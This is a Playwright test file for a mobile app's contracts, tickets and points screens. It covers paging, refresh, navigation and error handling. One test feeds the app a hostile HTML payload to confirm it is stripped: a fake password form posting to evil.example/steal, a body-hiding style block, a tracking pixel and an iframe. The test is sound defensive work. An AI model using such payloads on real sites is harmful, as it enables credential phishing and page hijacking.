/*
 * Plays a customer's finger on the app's list screens (contracts, tickets, points, contract
 * requests) and checks what they draw, which requests they send and where Back leads. Each test
 * starts with openApp as a given phone number, reaches its page through the menu or goToPage, then
 * scrolls, taps or pulls with the helpers below. The sandbox answers the app's requests; a test
 * that wants a special answer plans it before the step that asks for it, since a later plan would
 * miss its request. The tests close by expecting the errors fixture to be an empty list.
 */
import { devices, type Page } from '@playwright/test';
import type { PageName } from '../src/framework/registry';
import { REPLY_TEXTS } from '../src/core/request/replies';
import { dialog, expect, failNext, FAILURES, INDV_HOME, openApp, signInEntries, test } from './fixtures';

/**
 * Needs a current page that has an open-panel button, and returns only once the panel's backdrop
 * is gone, so the caller can tap the new page straight away.
 */
async function tapMenu(page: Page, entry: string): Promise<void> {
  // Scoped to the current page because a click needs exactly one match: a second page in the
  // document with such a button would make it fail.
  await page.locator('.page-current .open-panel').click();
  await page.locator(entry).click();
  // The menu slides away before the page under it takes touches.
  await expect(page.locator('.panel-backdrop-in')).toHaveCount(0);
}

/** Opens a page as `GoToPage` does, for the pages no visible control opens. */
async function goToPage(page: Page, name: PageName, query?: Record<string, string>): Promise<void> {
  // The callback runs in the browser and sees nothing of this scope, so name and query travel as
  // one serialised argument; query stays undefined when the caller gives none.
  await page.evaluate(([name, query]) => window.__orlim?.services.helpers.GoToPage(name as PageName, query), [
    name,
    query,
  ] as const);
}

/** Scrolls the list to its end, as the customer's finger does. */
async function scrollToEnd(page: Page, pageId: string): Promise<void> {
  // The browser clamps scrollTop to the largest possible offset, so this lands on the end of what
  // is drawn now. Once another page of cards is appended the end has moved, and reaching it takes
  // another call.
  await page.locator(`#${pageId} .paged-list-content`).evaluate((el) => (el.scrollTop = el.scrollHeight));
}

/** Pulls the list down from its first card (or what shows in its place) with a finger, far enough to refresh it. */
async function pullDown(page: Page, pageId: string, from = '.record-card'): Promise<void> {
  // The box is measured where the element stands now, without scrolling to it, so a list that was
  // scrolled must be put back to its top before the pull.
  const card = await page.locator(`#${pageId} ${from}`).first().boundingBox();
  if (!card) throw new Error('nothing to pull');
  // Playwright's touchscreen only taps; a drag has to be sent as raw touch events over a DevTools
  // session, which exists in Chromium browsers only.
  const cdp = await page.context().newCDPSession(page);
  const x = card.x + card.width / 2;
  // The same id in each event makes them one finger. It starts 10 px inside the element and moves
  // straight down: for a card at y 100, from 110 to 350.
  const point = (dy: number) => [{ x, y: card.y + 10 + dy, id: 1 }];
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: point(0) });
  // Six moves, at 40, 80, 120, 160, 200 and 240 px below the start.
  for (let dy = 40; dy <= 240; dy += 40) {
    await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: point(dy) });
    // One move a frame, as a finger makes them.
    await page.waitForTimeout(16);
  }
  // The protocol wants an empty list of points on touchEnd, as no finger is left on the glass.
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] });
  await cdp.detach();
}

test('the contracts list pages by infinite scroll, opens a contract, and Back steps back', async ({
  page,
  errors,
  sandbox,
}) => {
  // This customer has 120 contracts, which makes two full pages of 50 and a last one of 20.
  await openApp(page, { signedInAs: '0550000120' });
  // The about page is opened first so that the list has a known page behind it; the last Back of
  // the test must return there.
  await tapMenu(page, '#linkMenuToAbout');
  await tapMenu(page, '#linkMenuToMyContracts');
  const list = page.locator('#userContractsPage');
  const cards = list.locator('.record-card');
  await expect(cards).toHaveCount(50);
  await expect(list.locator('.paged-list-more')).toBeVisible();

  // Each scroll is followed by a wait for the new count, because the next one must start from the
  // longer list: 50, then 100, then 120.
  await scrollToEnd(page, 'userContractsPage');
  await expect(cards).toHaveCount(100);
  await scrollToEnd(page, 'userContractsPage');
  await expect(cards).toHaveCount(120);
  await expect(list.locator('.paged-list-more')).toHaveCount(0);
  // One more scroll with nothing left to load. The check of the page numbers below would show a
  // fourth request if this one had sent it.
  await scrollToEnd(page, 'userContractsPage');

  // Newest first across the pages: a contract of page 2 stands among those of page 1.
  const numbers = await list
    .locator('.record-card')
    .evaluateAll((els) => els.map((el) => /HC-\d+-\d+/.exec(el.textContent ?? '')?.[0]));
  // Index 3 is the fourth card. Appending page 2 under page 1 without sorting would put its
  // contracts at index 50 or later.
  expect(numbers.indexOf('HC-0120-056')).toBe(3);
  const pages = (await sandbox.receivedRequests('api/Profile/HourlyContract/All_M')).map((r) =>
    new URL(r.url).searchParams.get('pageNumber'),
  );
  // Each page is asked for once and in order, which also rules out a repeated request from one
  // scroll.
  expect(pages).toEqual(['1', '2', '3']);

  // The second card, counted from zero; its number is checked below through the query handed to
  // the details page, so a wrong card or a lost parameter shows there.
  await cards.nth(1).click();
  await expect(page.locator('#contractInfoPage')).toBeVisible();
  const contract = await page.evaluate(
    () => window.__orlim?.services.fw7.views[0].activePage?.query.contract,
  );
  expect(contract).toMatchObject({ contractNum: 'HC-0120-002', contractId: expect.any(String) });

  // Back from the details gives a list of 50 cards again, not the 120 that were loaded before: it
  // restarts at its first page.
  await page.locator('#contractInfoPage .back').click();
  await expect(cards).toHaveCount(50);
  await list.locator('.navbar .back').click();
  await expect(page.locator('#aboutPage')).toBeVisible();
  expect(errors).toEqual([]);
});

test('a double tap on a contract opens its details once; the second tap touches nothing of the details', async ({
  page,
  sandbox,
  errors,
}) => {
  await openApp(page, { signedInAs: '0550000120' });
  await tapMenu(page, '#linkMenuToMyContracts');
  const card = page.locator('#userContractsPage .record-card').nth(2);
  await expect(card).toBeVisible();
  // Measured once, before the first tap: the second tap has to hit the same spot of the glass even
  // when the details already cover the list.
  const box = (await card.boundingBox())!;
  await page.evaluate(() => {
    const taps: string[] = [];
    (window as unknown as { __taps: string[] }).__taps = taps;
    document.querySelector('#contractInfoPage')?.addEventListener('click', (e) => {
      taps.push((e.target as HTMLElement).tagName);
    });
  });
  // Raw taps at coordinates do not wait for an element to be ready or uncovered, as a locator's
  // tap would, so the second follows the first at once.
  await page.touchscreen.tap(box.x + box.width / 2, box.y + box.height / 2);
  await page.touchscreen.tap(box.x + box.width / 2, box.y + box.height / 2);
  await expect(page.locator('#contractInfoPage')).toHaveClass(/page-current/);
  await expect(page.locator('.preloader-modal')).toHaveCount(0);
  const details = (await sandbox.receivedRequests()).filter((r) =>
    r.path.startsWith('api/HourlyContract/GetDetails/'),
  );
  // Two taps, one request: the second neither opened the details again nor fetched them again.
  expect(details).toHaveLength(1);
  expect(await page.evaluate(() => (window as unknown as { __taps: string[] }).__taps)).toEqual([]);
  // Later taps on the details count again.
  await page.waitForTimeout(600);
  await page.locator('#contractInfoPage .back').click();
  await expect(page.locator('#userContractsPage')).toHaveClass(/page-current/);
  expect(errors).toEqual([]);
});

test('entered from the payment page, the contracts list goes back to the start screen', async ({
  page,
  errors,
}) => {
  await openApp(page, { signedInAs: '0550000000' });
  // Builds the history about, payment, contracts. A plain step back from the list would show the
  // payment page, so landing on the start screen proves the special case.
  await tapMenu(page, '#linkMenuToAbout');
  await goToPage(page, 'paymentMethod');
  await goToPage(page, 'userContracts');
  const list = page.locator('#userContractsPage');
  // This customer has no contracts, so the list shows its empty text and a footer that offers a
  // new one.
  await expect(list.locator('.paged-list-empty')).toHaveText('لا يوجد عقود');
  await expect(list.locator('.paged-list-footer')).toHaveText('اضافة عقد جديد');
  await list.locator('.navbar .back').click();
  await expect(page.locator('#introPage')).toBeVisible();
  expect(errors).toEqual([]);
});

test('a pull to refresh on a list scrolled to page 2 loads page 1 again', async ({ page, errors }) => {
  await openApp(page, { signedInAs: '0550000120' });
  await tapMenu(page, '#linkMenuToMyContracts');
  const cards = page.locator('#userContractsPage .record-card');
  await expect(cards).toHaveCount(50);
  await scrollToEnd(page, 'userContractsPage');
  await expect(cards).toHaveCount(100);
  await page.locator('#userContractsPage .paged-list-content').evaluate((el) => (el.scrollTop = 0));

  await pullDown(page, 'userContractsPage');
  // The count falls from 100 to 50 only if the refresh replaces the cards; appending page 1 again
  // would make it grow.
  await expect(cards).toHaveCount(50);
  // localStorage holds text, hence '1' and not 1. The scroll that follows proves the number is in
  // use: the next page brings the list to 100 again.
  expect(await page.evaluate(() => localStorage.getItem('Orlim_user-contracts-page-number'))).toBe('1');
  await scrollToEnd(page, 'userContractsPage');
  await expect(cards).toHaveCount(100);
  expect(errors).toEqual([]);
});

// One test for each kind of failure the fixtures know, all with the same expectations: an alert,
// the failure text in the list, and a pull that recovers.
for (const failure of FAILURES) {
  test(`a contracts list whose first page meets ${failure} says it could not load; a pull loads it`, async ({
    page,
    errors,
  }) => {
    await openApp(page, { signedInAs: '0550000120' });
    // Armed after the app is open and before the list is, so the failure falls on the request for
    // the first page. The pull's later request gets the normal answer.
    await failNext(page, 'api/Profile/HourlyContract/All_M', failure);
    await tapMenu(page, '#linkMenuToMyContracts');
    const list = page.locator('#userContractsPage');
    await dialog(page, REPLY_TEXTS.requestFailed.AR).locator('.dialog-button').click();
    await expect(list.locator('.load-failed')).toContainText('تعذر تحميل البيانات');
    await expect(list.locator('.load-failed')).toContainText('اسحب الصفحة للأسفل لإعادة المحاولة');
    // A failed load must not pass for an empty list, so both the empty element and its words are
    // looked for, the words anywhere on the page.
    await expect(list.locator('.paged-list-empty')).toHaveCount(0);
    await expect(list.getByText('لا يوجد عقود')).toHaveCount(0);
    await expect(page.locator('.preloader-modal')).toHaveCount(0);

    // The dialog is gone before the finger comes down.
    await expect(page.locator('.dialog')).toHaveCount(0);
    // There is no card to take hold of, so the finger starts on the failure text.
    await pullDown(page, 'userContractsPage', '.load-failed');
    await expect(list.locator('.record-card')).toHaveCount(50);
    await expect(list.locator('.load-failed')).toHaveCount(0);
    expect(errors).toEqual([]);
  });
}

/**
 * Answers that report success (state true) but carry no list of contracts, each with the words for
 * its test's title. A real empty list, as the iOS test below plans it, has an empty array under
 * Contracts and gives the empty text instead.
 */
const OTHER_SHAPES: Array<[string, unknown]> = [
  ['no contracts field', { state: true, data: { items: [] } }],
  ['a text where the contracts go', { state: true, data: { contracts: 'none' } }],
  ['a number for the whole payload', { state: true, data: 7 }],
];

for (const [shape, body] of OTHER_SHAPES) {
  test(`a contracts answer with ${shape} says it could not load, never that there are no contracts`, async ({
    page,
    sandbox,
    errors,
  }) => {
    await openApp(page, { signedInAs: '0550000120' });
    // Used up by the first load: the pull at the end of the test gets the sandbox's usual 50
    // contracts.
    await sandbox.planReply('api/Profile/HourlyContract/All_M', { body });
    await tapMenu(page, '#linkMenuToMyContracts');
    const list = page.locator('#userContractsPage');
    await expect(list.locator('.load-failed')).toContainText('تعذر تحميل البيانات');
    await expect(list.locator('.paged-list-empty')).toHaveCount(0);
    await expect(page.locator('.preloader-modal')).toHaveCount(0);
    // Unlike the failures above, no alert is closed here before the pull.
    await pullDown(page, 'userContractsPage', '.load-failed');
    await expect(list.locator('.record-card')).toHaveCount(50);
    expect(errors).toEqual([]);
  });
}

test("a ticket's details show their formatting and run no script", async ({ page, errors }) => {
  await openApp(page, { signedInAs: '0551234567' });
  await tapMenu(page, '#linkMenuToMyComplaints');
  const cards = page.locator('#userComplaintsPage .record-card');
  await expect(cards).toHaveCount(3);
  // A b element found by selector means the details were drawn as markup; tags shown as plain text
  // would give no match. The computed weight then shows that the app's styles leave it bold.
  const bold = cards.nth(0).locator('.ticket-details b');
  await expect(bold).toHaveText('تأخرت');
  expect(await bold.evaluate((el) => getComputedStyle(el).fontWeight)).toBe('700');

  await expect(cards.nth(1).locator('.ticket-details')).toContainText('طلب تغيير موعد الزيارة');
  // Looks for what could run: script elements and inline error handlers. The flag read after the
  // pause covers a handler that ran and was then removed.
  expect(await page.locator('#userComplaintsPage script, #userComplaintsPage [onerror]').count()).toBe(0);
  // Give a broken picture the time to fail to load.
  await page.waitForTimeout(300);
  expect(
    await page.evaluate(() => (window as { __ticketScriptRan?: boolean }).__ticketScriptRan),
  ).toBeUndefined();
  expect(errors).toEqual([]);
});

test('points that are not active yet are converted, and the overview shows the new balance', async ({
  page,
  errors,
}) => {
  await openApp(page, { signedInAs: '0551234567' });
  await goToPage(page, 'neqaty');
  const overview = page.locator('#neqatyPage');
  // The figures to follow: 370 points before, 450 after, so the first entry converts 80; the
  // amount of 45 is a tenth of the points.
  await expect(overview.locator('.points-balance-points')).toHaveText('370');
  await overview.getByRole('button', { name: 'النقاط الغير مفعلة' }).click();

  const list = page.locator('#userPointsPage');
  await expect(list.locator('.navbar .title')).toHaveText('نقاط غير مفعلة');
  await expect(list.locator('.points-balance-points')).toHaveText('370');
  await expect(list.locator('.points-convert')).toHaveCount(2);
  await list.locator('.points-convert').first().click();

  // Hides the imported dialog helper for the rest of this test.
  const dialog = page.locator('.dialog.modal-in');
  await expect(dialog.locator('.dialog-title')).toHaveText('نجاح');
  await expect(dialog.locator('.dialog-text')).toHaveText('تم تحويل نقاطك بنجاح .');
  await dialog.locator('.dialog-button').click();

  // Closing the success message is enough to return to the overview; the test does no navigation
  // of its own.
  await expect(overview).toBeVisible();
  await expect(overview.locator('.points-balance-points')).toHaveText('450');
  await expect(overview.locator('.points-balance-amount')).toHaveText('45');
  await overview.getByRole('button', { name: 'النقاط الغير مفعلة' }).click();
  // Opened a second time, the list has one entry left of two, so the converted one cannot be
  // converted again.
  await expect(list.locator('.points-convert')).toHaveCount(1);
  expect(errors).toEqual([]);
});

test("a ticket's details keep no form, password field, style, remote picture or link", async ({
  page,
  errors,
  sandbox,
}) => {
  // Mixes what must survive (the paragraph, the bold word, the link's text) with what must go. The
  // style block hides the whole body, so letting it through would also fail the visibility check
  // at the end.
  const payload =
    '<p dir="rtl">التفاصيل <b>هنا</b></p>' +
    '<form action="https://evil.example/steal"><input type="password" name="p"><button>ادخل</button></form>' +
    '<style>body { display: none !important; }</style>' +
    '<p style="position:fixed;inset:0">غطاء</p>' +
    '<img src="https://evil.example/pixel.png">' +
    '<a href="https://evil.example/">رابط</a>' +
    '<iframe src="https://evil.example/"></iframe>';
  await openApp(page, { signedInAs: '0551234567' });
  await sandbox.planReply('api/CustomerTicket/Tolva/GetTickets_M', {
    body: {
      state: true,
      data: { Tickets: [{ TicketNumber: 'CAS-1', Status: 'مفتوحة', StatusId: 1, ProblemDetails: payload }] },
    },
  });
  await tapMenu(page, '#linkMenuToMyComplaints');
  const details = page.locator('#userComplaintsPage .record-card .ticket-details');
  // These two waits come before the counts below, because count() reads the page at once: on
  // details not yet drawn it would give 0 and prove nothing.
  await expect(details.locator('b')).toHaveText('هنا');
  // The link's words stay although its element is removed.
  await expect(details).toContainText('رابط');
  for (const selector of [
    'form',
    'input',
    'button',
    'style',
    'img',
    'a',
    'iframe',
    '[style]',
    '[src]',
    '[href]',
  ]) {
    // The selector is passed as the message, so a failure names the element or attribute that was
    // left in.
    expect(await details.locator(selector).count(), selector).toBe(0);
  }
  await expect(page.locator('#userComplaintsPage')).toBeVisible();
  expect(errors).toEqual([]);
});

test.describe('in the iOS theme (any browser but Android)', () => {
  // The phone-sized touch screen, in a browser that does not say it runs on Android.
  test.use({ userAgent: devices['Desktop Chrome'].userAgent });

  test('after an online payment the contracts list shows no pull spinner over its first card; a pull shows it until the list is in', async ({
    page,
    sandbox,
    errors,
  }) => {
    await openApp(page, { signedInAs: '0551234567' });
    await tapMenu(page, '#linkMenuToMyContracts');
    await page.locator('#userContractsPage .record-card', { hasText: 'HC-2026-00412' }).click();
    await page.locator('#contractInfoPage .contract-pay-now').click();
    await page.locator('#paymentMethodPage .payment-online').click();
    // The payment page is shown inside a frame, which page locators do not enter.
    await page.frameLocator('.in-app-browser-frame').locator('.payment-pay').click();
    const list = page.locator('#userContractsPage');
    await expect(list).toBeVisible();
    await dialog(page, 'تمت عملية الدفع بنجاح').locator('.dialog-button').click();
    // The alert fades out before the list under it takes touches.
    await expect(page.locator('.dialog')).toHaveCount(0);
    await expect(list.locator('.record-card').first()).toContainText('مدفوع');
    const spinner = list.locator('.ptr-preloader .preloader');
    // Checked before any pull, on a list that was loaded again after the payment.
    await expect(spinner).toBeHidden();

    // Planned only now, so the load after the payment is not affected. The delay of 1.5 seconds
    // keeps the refresh open long enough to see the spinner, and the empty list gives a visible
    // sign that the answer is in.
    await sandbox.planReply(
      'api/Profile/HourlyContract/All_M',
      { body: { state: true, data: { Contracts: [] } } },
      { delayMs: 1500 },
    );
    await pullDown(page, 'userContractsPage');
    await expect(spinner).toBeVisible();
    await expect(list.locator('.paged-list-empty')).toHaveText('لا يوجد عقود');
    await expect(spinner).toBeHidden();
    expect(errors).toEqual([]);
  });
});

/** A small PNG (a 2 × 2 red square): the picker draws it and the app sends it as JPEG. */
const RECEIPT_PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAIAAAACCAIAAAD91JpzAAAAFklEQVR4nGP4z8DAwMDAxMDAwMDAAAANHQEDasKb6QAAAABJRU5ErkJggg==',
  'base64',
);

test('a contract the individual wizard has just made, paid by bank transfer, is under review in "my requests"', async ({
  page,
  errors,
}) => {
  const customer = '0552000001';
  // The wizard's request needs the customer's crmUserId, which is read from the same sign-in
  // entries, stored there as JSON text.
  const entries = await signInEntries(page, customer);
  const crmUserId = (JSON.parse(entries.Orlim_userLoggedIn) as { crmUserId: string }).crmUserId;
  await openApp(page, { signedInAs: customer });
  // The wizard's last step, as its summary sends it.
  const made = await page.evaluate(
    ([userName, CustomerId, home]) =>
      new Promise<Record<string, unknown> | null>((done) =>
        window.__orlim?.services.appServices.CallService(
          'indvContractDetails',
          'POST',
          'api/IndivContract/IndividualContractRequest_M',
          {
            EmployeeId: '55',
            packageId: 'e1000000-0000-4000-8000-000000000001',
            nationalityId: 'n1',
            professionId: 'p1',
            WorkingAddress: '',
            WorkingPlace: '',
            WorkingSector: '1',
            userName,
            ...home,
            CustomerId,
          },
          (reply) => done(reply as Record<string, unknown> | null),
        ),
      ),
    [customer, crmUserId, INDV_HOME] as const,
  );
  expect(made).toMatchObject({ contractId: expect.any(String), contractNum: expect.any(String) });
  // Leaves the contract's id and number in localStorage as the wizard's draft. This has to come
  // before the bank transfer page is opened.
  await page.evaluate((draft) => localStorage.setItem('Orlim_indvContract', JSON.stringify(draft)), {
    ContractId: made?.contractId,
    ContractNum: made?.contractNum,
    totalPriceWithVat: 630,
  });
  await goToPage(page, 'indvBankTransfer');
  await page.locator('#indvBankTransferPage .picture-upload').click();
  // Waiting starts before the click that opens the chooser, and is not awaited yet: the event
  // could otherwise fire with nobody listening.
  const chooser = page.waitForEvent('filechooser');
  // The last button of the question is the one that goes on to the file chooser.
  await dialog(page, 'برجاء التأكد من تحويل المبلغ').locator('.dialog-button').last().click();
  await (await chooser).setFiles({ name: 'receipt.png', mimeType: 'image/png', buffer: RECEIPT_PNG });
  await expect(dialog(page, 'تم رفع ملف التحويل البنكي بنجاح')).toBeVisible();

  const requests = page.locator('#userIndvContractRequestsPage');
  await expect(requests).toHaveClass(/page-current/);
  const card = requests.locator('.record-card');
  // Exactly one card, so the transfer shows on the request made above and has not added a second
  // one.
  await expect(card).toHaveCount(1);
  await expect(card).toContainText('تحويل بنكي قيد المراجعة');
  await expect(card).toContainText('IR-2026-');
  await expect(requests.locator('.paged-list-empty')).toHaveCount(0);
  expect(errors).toEqual([]);
});
